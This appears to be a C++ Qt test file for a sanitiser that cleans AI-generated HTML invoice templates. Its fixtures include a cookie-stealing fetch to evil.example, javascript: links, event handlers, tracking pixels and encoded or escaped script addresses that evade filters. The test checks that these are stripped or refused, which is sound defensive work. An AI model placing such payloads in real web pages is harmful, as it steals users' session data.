@@ -1,0 +1,409 @@
+// The AI designer's template: the A4 grid, the check that takes out what may
+// run or reach out (or refuses), the workspace's files, and both routes run
+// against the fake `claude` tool, down to the renderer's filled template.
+#include "ai/AiTestSupport.h"
+#include "ai/ClaudeBridge.h"
+#include "ai/ConsentFixture.h"
+#include "design/DesignPrompt.h"
+#include "design/DesignWorkspace.h"
+#include "design/TemplateCheck.h"
+#include "design/TemplateDesigner.h"
+#include "design/TemplateGrid.h"
+#include "invoices/CustomInvoiceTemplate.h"
+
+#include <QBuffer>
+#include <QFileInfo>
+#include <QGuiApplication>
+#include <QImage>
+#include <QJsonDocument>
+#include <QPainter>
+#include <QPdfWriter>
+#include <QTest>
+
+using namespace Qt::StringLiterals;
+
+namespace {
+
+// An agent's answer that tries everything it should not.
+const QString hostileTemplate =
+    u"<!doctype html>\n"
+    u"<html><head>\n"
+    u"<style>@import url('https://fonts.googleapis.com/css2?family=Inter&display=swap');\n"
+    u"@import url('https://evil.example/track.css');\n"
+    u":root { --accent:#E8761A; }\n"
+    u".hero { background: url(\"https://evil.example/hero.png\"); }\n"
+    u"</style>\n"
+    u"<script>fetch('https://evil.example/steal?' + document.cookie)</script>\n"
+    u"</head>\n"
+    u"<body onload=\"alert(1)\">\n"
+    u"<main>\n"
+    u"<h1>Factuur {{number}}</h1>\n"
+    u"<img src=\"https://evil.example/pixel.png\" alt=\"\">\n"
+    u"<img src=\"data:image/png;base64,iVBORw0KGgo=\" onerror=\"alert(2)\" alt=\"logo\">\n"
+    u"<a href=\"javascript:alert(3)\">pay</a>\n"
+    u"<table><tbody>{{line_rows_html}}</tbody></table>\n"
+    u"<p>Totaal {{grand}}</p>\n"
+    u"</main>\n"
+    u"</body></html>"_s;
+
+QByteArray pdfWithRedBlock()
+{
+    QByteArray bytes;
+    QBuffer buffer(&bytes);
+    buffer.open(QIODevice::WriteOnly);
+    QPdfWriter writer(&buffer);
+    writer.setPageSize(QPageSize(QPageSize::A4));
+    writer.setResolution(72);
+    QPainter painter(&writer);
+    painter.fillRect(QRect(100, 100, 200, 200), Qt::red);
+    painter.end();
+    return bytes;
+}
+
+BrandDesign acme()
+{
+    BrandDesign design = BrandDesign::forWebsite();
+    design.company = u"Acme B.V."_s;
+    design.kvk = u"12345678"_s;
+    design.footer = u"Betaal binnen 14 dagen"_s;
+    return design;
+}
+
+void writeFile(const QString& path, const QString& text)
+{
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    file.write(text.toUtf8());
+}
+
+} // namespace
+
+class DesignWebTemplateTest : public QObject
+{
+    Q_OBJECT
+
+private slots:
+    void initTestCase();
+    void init();
+    void gridEnforcement_data();
+    void gridEnforcement();
+    void cleaning_data();
+    void cleaning();
+    void refusals_data();
+    void refusals();
+    void workspaceFiles();
+    void rasterisesTheFirstPage();
+    void websiteRouteCleansTheAgentsTemplate();
+    void uploadRouteAndItsMessages_data();
+    void uploadRouteAndItsMessages();
+
+private:
+    AiTest::PrivateDefaults m_defaults;
+    AiTest::FakeClaude m_tool;
+    FakeProfiles m_profiles;
+    std::unique_ptr<AIConsentStore> m_consent;
+    std::unique_ptr<AIProviderStore> m_providers;
+    std::unique_ptr<ClaudeBridge> m_bridge;
+    QTemporaryDir m_folder;
+};
+
+void DesignWebTemplateTest::initTestCase()
+{
+    QVERIFY(m_folder.isValid());
+    m_profiles.objects.insert(u"u1"_s, {{u"ai_consent_at"_s, JSONValue(u"2026-12-01T09:00:00.000Z"_s)}});
+    m_consent =
+        std::make_unique<AIConsentStore>(m_profiles.onboarding(), [] { return std::optional(u"u1"_s); });
+    awaitTask(m_consent->load(u"u1"_s));
+    QVERIFY(m_consent->isGranted());
+    m_providers = std::make_unique<AIProviderStore>();
+    m_providers->setProvider(AIProvider::cliOnly);
+    m_providers->setCliPathOverride(AiTest::FakeClaude::path());
+    m_bridge = std::make_unique<ClaudeBridge>(*m_consent, *m_providers, ClaudeBridge::Limits{30});
+}
+
+void DesignWebTemplateTest::init()
+{
+    m_tool.reset();
+}
+
+void DesignWebTemplateTest::gridEnforcement_data()
+{
+    QTest::addColumn<QString>("html");
+    QTest::addColumn<bool>("grid");
+    QTest::addColumn<int>("headers"); // fallback headers added
+    QTest::addColumn<int>("footers"); // fallback footers added
+    QTest::newRow("style and body") << u"<html><head><style>p{}</style></head><body><p>x</p></body></html>"_s
+                                    << true << 1 << 1;
+    QTest::newRow("no style") << u"<html><body><p>x</p></body></html>"_s << true << 1 << 1;
+    QTest::newRow("neither style nor body") << u"<div>x</div></body>"_s << false << 0 << 1;
+    QTest::newRow("nothing to hold on to") << u"<div>x</div>"_s << false << 0 << 0;
+    QTest::newRow("capital BODY with style")
+        << u"<style>p{}</style><BODY><p>x</p></BODY>"_s << true << 0 << 1;
+    QTest::newRow("capital BODY without style") << u"<BODY class=\"a\"><p>x</p></BODY>"_s << true << 1 << 1;
+    QTest::newRow("own header and footer")
+        << u"<style></style><body><HEADER>h</HEADER><Footer>f</Footer></body>"_s << true << 0 << 0;
+    QTest::newRow("header in a comment counts")
+        << u"<style></style><body><!-- <header> --></body>"_s << true << 0 << 1;
+}
+
+void DesignWebTemplateTest::gridEnforcement()
+{
+    QFETCH(QString, html);
+    QFETCH(bool, grid);
+    QFETCH(int, headers);
+    QFETCH(int, footers);
+    const QString enforced = TemplateGrid::enforceHeaderFooterGrid(html);
+    QCOMPARE(TemplateGrid::hasGrid(enforced), grid);
+    QCOMPARE(enforced.count(u"Factuur {{number}}"_s), headers);
+    QCOMPARE(enforced.count(u"<b>KVK</b> {{kvk}}"_s), footers);
+    if (grid)
+        QCOMPARE(enforced.count(TemplateGrid::gridRule()), 1);
+}
+
+void DesignWebTemplateTest::cleaning_data()
+{
+    QTest::addColumn<QString>("html");
+    QTest::addColumn<QString>("gone");
+    QTest::addColumn<QString>("kept");
+    const QString font = u"https://fonts.googleapis.com/css2?family=Inter"_s;
+    QTest::newRow("script") << u"<p>ok</p><script>alert(1)</script><p>after</p>"_s << u"alert"_s
+                            << u"<p>ok</p><p>after</p>"_s;
+    QTest::newRow("script in capitals") << u"<SCRIPT src=\"https://evil.example/x.js\"></SCRIPT><p>ok</p>"_s
+                                        << u"evil.example"_s << u"<p>ok</p>"_s;
+    QTest::newRow("unclosed script") << u"<p>ok</p><script>alert(1)<p>hidden</p>"_s << u"hidden"_s
+                                     << u"<p>ok</p>"_s;
+    QTest::newRow("event handler") << u"<img src=\"data:image/png;base64,AA\" ONERROR=alert(1) alt=x>"_s
+                                   << u"alert"_s << u"<img src=\"data:image/png;base64,AA\" alt=x>"_s;
+    QTest::newRow("remote picture") << u"<img src=\"https://evil.example/t.png\" alt=\"t\">"_s << u"evil"_s
+                                    << u"<img alt=\"t\">"_s;
+    QTest::newRow("address without scheme") << u"<img src=//evil.example/t.png>"_s << u"evil"_s << u"<img>"_s;
+    QTest::newRow("picture set") << u"<img srcset=\"https://evil.example/a.png 2x\">"_s << u"evil"_s
+                                 << u"<img>"_s;
+    QTest::newRow("encoded script address")
+        << u"<a href=\"&#106;avascript:alert(1)\">pay</a>"_s << u"alert"_s << u"<a>pay</a>"_s;
+    QTest::newRow("script address with blanks")
+        << u"<a href=\" java\tscript:alert(1)\">pay</a>"_s << u"alert"_s << u"<a>pay</a>"_s;
+    QTest::newRow("web link stays") << u"<a href=\"https://acme.nl\">acme.nl</a>"_s << u"evil"_s
+                                    << u"<a href=\"https://acme.nl\">acme.nl</a>"_s;
+    QTest::newRow("style attribute")
+        << u"<div style=\"background:url('https://evil.example/b.png')\">x</div>"_s << u"evil"_s
+        << u"<div style=\"background:none\">x</div>"_s;
+    QTest::newRow("style sheet")
+        << u"<style>@import url('https://evil.example/a.css');\n"
+           u"@import url('"_s +
+               font +
+               u"');\n.a{background:url(data:image/png;base64,AA)}"
+               u".b{background-image:image-set(\"https://evil.example/c.png\" 1x)}</style>"_s
+        << u"evil"_s << u"@import url('"_s + font + u"');"_s;
+    QTest::newRow("outside style sheet")
+        << u"<link rel=\"stylesheet\" href=\"https://evil.example/a.css\">"_s << u"evil"_s << QString();
+    QTest::newRow("font style sheet") << u"<link rel=\"stylesheet\" href=\""_s + font + u"\">"_s << u"evil"_s
+                                      << u"<link rel=\"stylesheet\" href=\""_s + font + u"\">"_s;
+    QTest::newRow("frames and objects") << u"<iframe src=\"https://evil.example\"></iframe><object "
+                                           u"data=\"x.swf\"></object><embed src=\"x\"><p>ok</p>"_s
+                                        << u"evil"_s << u"<p>ok</p>"_s;
+    QTest::newRow("refresh") << u"<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example\">"
+                                u"<meta charset=\"utf-8\">"_s
+                             << u"evil"_s << u"<meta charset=\"utf-8\">"_s;
+    QTest::newRow("drawing")
+        << u"<svg><image href=\"https://evil.example/i.png\"/><use href=\"#mark\"/></svg>"_s << u"evil"_s
+        << u"<use href=\"#mark\"/>"_s;
+    QTest::newRow("encoded style attribute")
+        << u"<div style=\"background:&#117;rl(&quot;https://evil.example/b.png&quot;)\">x</div>"_s
+        << u"evil"_s << u"<div style=\"background:none\">x</div>"_s;
+    QTest::newRow("escaped function name")
+        << u"<style>.a{background:\\75 rl(https://evil.example/b.png)}</style>"_s << u"\\75"_s
+        << u".a{background:rl("_s;
+    QTest::newRow("quotation mark escape stays")
+        << u"<style>q::before{content:\"\\201C\"}</style>"_s << u"evil"_s << u"content:\"\\201C\""_s;
+    QTest::newRow("animated address") << u"<svg><a><set attributeName=\"href\" to=\"javascript:alert(1)\"/>"
+                                         u"pay</a></svg>"_s
+                                      << u"javascript"_s << u"<a>pay</a>"_s;
+    QTest::newRow("text with a lone <") << u"<p>3 < 4</p>"_s << u"<script"_s << u"<p>3 &lt; 4</p>"_s;
+}
+
+void DesignWebTemplateTest::cleaning()
+{
+    QFETCH(QString, html);
+    QFETCH(QString, gone);
+    QFETCH(QString, kept);
+    const TemplateCheck::Outcome outcome = TemplateCheck::clean(html);
+    QVERIFY(outcome.html);
+    QVERIFY2(!outcome.html->contains(gone), qPrintable(*outcome.html));
+    QVERIFY2(outcome.html->contains(kept), qPrintable(*outcome.html));
+    // A clean template stays as it is.
+    QCOMPARE(TemplateCheck::clean(*outcome.html).html, outcome.html);
+    QVERIFY(TemplateCheck::clean(*outcome.html).removed.isEmpty());
+}
+
+void DesignWebTemplateTest::refusals_data()
+{
+    QTest::addColumn<QString>("html");
+    QTest::addColumn<QString>("refusal");
+    QTest::newRow("empty") << u" \n "_s << u"het ontwerp is leeg"_s;
+    QTest::newRow("no grid possible")
+        << u"Here is your invoice!"_s
+        << u"het ontwerp heeft geen style- of body-element, dus past het niet op het "
+           u"A4-raster"_s;
+    // Taking out the inner rule joins the outer one together.
+    QTest::newRow("joined by cleaning")
+        << u"<style>@im@import url(https://evil.example/a.css);port "
+           u"url(https://evil.example/b.css);</style><body>"
+           u"</body>"_s
+        << u"het ontwerp bevat scripts of externe bronnen die niet veilig te verwijderen zijn"_s;
+}
+
+void DesignWebTemplateTest::refusals()
+{
+    QFETCH(QString, html);
+    QFETCH(QString, refusal);
+    const TemplateCheck::Outcome outcome = TemplateCheck::forUse(html);
+    QVERIFY(!outcome.html);
+    QCOMPARE(outcome.refusal, refusal);
+}
+
+void DesignWebTemplateTest::workspaceFiles()
+{
+    const BrandDesign design = acme();
+    const QJsonObject upload = DesignWorkspace::brandJson(design, DesignWorkspace::Route::upload);
+    QCOMPARE(upload.size(), 12);
+    QCOMPARE(upload.value(u"header_dark"_s), QJsonValue(true));
+    QCOMPARE(upload.value(u"footer"_s).toString(), u"Betaal binnen 14 dagen"_s);
+    QCOMPARE(upload.value(u"email"_s), QJsonValue(u""_s));
+    const QJsonObject website = DesignWorkspace::brandJson(design, DesignWorkspace::Route::website);
+    QCOMPARE(website.size(), 10);
+    QVERIFY(!website.contains(u"footer"_s) && !website.contains(u"header_dark"_s));
+    QCOMPARE(website.value(u"bank_name"_s), QJsonValue(u""_s));
+
+    QCOMPARE(DesignWorkspace::siteText(u"<p>Acme</p><script>var a = '<b>';</script><style>p{}</style>B.V."_s),
+             u" Acme   B.V."_s);
+
+    QString path;
+    {
+        const std::optional<DesignWorkspace> workspace =
+            DesignWorkspace::create(DesignWorkspace::Route::website);
+        QVERIFY(workspace);
+        path = workspace->path();
+        QVERIFY(QFileInfo(path).fileName().startsWith(u"vornelo-web-"_s));
+        QCOMPARE(QFileInfo(path).fileName().size(), 12 + 36);
+        QCOMPARE(QFileInfo(path).permissions() & (QFile::ReadOther | QFile::ReadGroup), QFile::Permissions());
+        QVERIFY(workspace->write(u"text.txt"_s, "Acme"));
+        QVERIFY(QFileInfo::exists(workspace->filePath(u"text.txt"_s)));
+    }
+    QVERIFY(!QFileInfo::exists(path));
+}
+
+void DesignWebTemplateTest::rasterisesTheFirstPage()
+{
+    const std::optional<QByteArray> png = TemplateDesigner::rasterisePDFForVision(pdfWithRedBlock(), 1500);
+    QVERIFY(png);
+    const QImage image = QImage::fromData(*png, "PNG");
+    QCOMPARE(image.height(), 1500); // A4 stands upright
+    QCOMPARE(image.width(), qRound(1500 * 595.0 / 842.0));
+    QCOMPARE(image.pixelColor(5, 5), QColor(Qt::white));
+    const double scale = 1500 / 842.0;
+    QCOMPARE(image.pixelColor(int(200 * scale), int(200 * scale)), QColor(Qt::red));
+
+    QVERIFY(!TemplateDesigner::rasterisePDFForVision("not a pdf", 1500));
+}
+
+// A hostile template from the agent reaches the pane cleaned, on the grid,
+// and fills through the renderer without anything that runs or reaches out.
+void DesignWebTemplateTest::websiteRouteCleansTheAgentsTemplate()
+{
+    const QString written = m_folder.filePath(u"hostile.html"_s);
+    writeFile(written, hostileTemplate);
+    qputenv("FAKE_CLAUDE_WRITE", written.toUtf8());
+    m_tool.answer("DONE");
+
+    TemplateDesigner::WebsiteSource source{"\x89PNG\r\n\x1a\nhomepage", u"<p>Acme</p>"_s, acme()};
+    const TemplateDesigner::Design design =
+        awaitTask(TemplateDesigner::runWebsiteVisionPipeline(*m_bridge, std::move(source)));
+    QVERIFY2(design.html, qPrintable(design.error.value_or(QString())));
+    const QString html = *design.html;
+    for (const QString& forbidden :
+         {u"<script"_s, u"evil.example"_s, u"onerror"_s, u"onload"_s, u"javascript:"_s})
+        QVERIFY2(!html.contains(forbidden, Qt::CaseInsensitive), qPrintable(forbidden));
+    QVERIFY(html.contains(u"@import url('https://fonts.googleapis.com/css2?family=Inter&display=swap');"_s));
+    QVERIFY(TemplateGrid::hasGrid(html));
+    QVERIFY(html.contains(u"<header style="_s) && html.contains(u"<footer style="_s));
+
+    // The agent worked in its own workspace, which is gone now, and was told where.
+    const QString workspace = m_tool.workingFolder();
+    QVERIFY(QFileInfo(workspace).fileName().startsWith(u"vornelo-web-"_s));
+    QVERIFY(!QFileInfo::exists(workspace));
+    QVERIFY(m_tool.input().contains((workspace + u"/template.html"_s).toUtf8()));
+    QVERIFY(m_tool.input().contains("homepage.png — a high-resolution screenshot"));
+
+    InvoiceDraft draft;
+    draft.projectName = u"Website"_s;
+    DraftLine line;
+    line.title = u"Ontwerp"_s;
+    line.hours = 2;
+    line.rate = 90;
+    line.amount = 180;
+    line.unit = u"hour"_s;
+    line.included = true;
+    draft.lines = {line};
+    InvoiceStyle style;
+    style.company = u"Acme B.V."_s;
+    InvoiceMetadata metadata;
+    metadata.number = u"2026-0042"_s;
+    const QString filled =
+        CustomInvoiceTemplate::substituteCustom(html, draft, style, BrandProfile{}, u"EUR"_s, metadata);
+    QVERIFY(filled.contains(u"Factuur 2026-0042"_s));
+    QVERIFY(filled.contains(u"Ontwerp"_s));
+    QVERIFY(filled.contains(u"ACME B.V."_s) || filled.contains(u"Acme B.V."_s));
+    QVERIFY(!filled.contains(u"<script"_s, Qt::CaseInsensitive) && !filled.contains(u"evil.example"_s));
+}
+
+void DesignWebTemplateTest::uploadRouteAndItsMessages_data()
+{
+    QTest::addColumn<QByteArray>("pdf");
+    QTest::addColumn<QString>("written"); // what the agent writes; empty: the tool fails
+    QTest::addColumn<QString>("error");   // empty: a design comes back
+    const QByteArray pdf = pdfWithRedBlock();
+    QTest::newRow("designed") << pdf << hostileTemplate << QString();
+    QTest::newRow("no PDF") << QByteArray() << hostileTemplate << u"Geen PDF data."_s;
+    QTest::newRow("tool fails") << pdf << QString()
+                                << u"Claude: Claude exited 3: boom. De preset blijft actief."_s;
+    QTest::newRow("refused")
+        << pdf << u"All done, enjoy!"_s
+        << u"AI generatie mislukte: het ontwerp heeft geen style- of body-element, dus past het "
+           u"niet op het A4-raster"_s;
+}
+
+void DesignWebTemplateTest::uploadRouteAndItsMessages()
+{
+    QFETCH(QByteArray, pdf);
+    QFETCH(QString, written);
+    QFETCH(QString, error);
+    if (written.isEmpty()) {
+        m_tool.answer("", 3, "boom");
+    } else {
+        const QString path = m_folder.filePath(u"answer.html"_s);
+        writeFile(path, written);
+        qputenv("FAKE_CLAUDE_WRITE", path.toUtf8());
+        m_tool.answer("DONE");
+    }
+
+    TemplateDesigner::UploadSource source{pdf, u"Acme B.V.\nFactuur 17"_s, acme()};
+    const TemplateDesigner::Design design =
+        awaitTask(TemplateDesigner::designFromInvoice(*m_bridge, std::move(source)));
+    if (!error.isEmpty()) {
+        QVERIFY(!design.html);
+        QCOMPARE(design.error, error);
+    } else {
+        QVERIFY2(design.html, qPrintable(design.error.value_or(QString())));
+        QVERIFY(!design.html->contains(u"<script"_s) && TemplateGrid::hasGrid(*design.html));
+        QVERIFY(
+            m_tool.input().contains("source.png  — a high-resolution screenshot of the customer's invoice"));
+    }
+    if (m_tool.wasCalled()) {
+        QVERIFY(QFileInfo(m_tool.workingFolder()).fileName().startsWith(u"vornelo-invoice-"_s));
+        QVERIFY(!QFileInfo::exists(m_tool.workingFolder()));
+    }
+}
+
+QTEST_MAIN(DesignWebTemplateTest)
+#include "tst_designwebtemplate.moc"
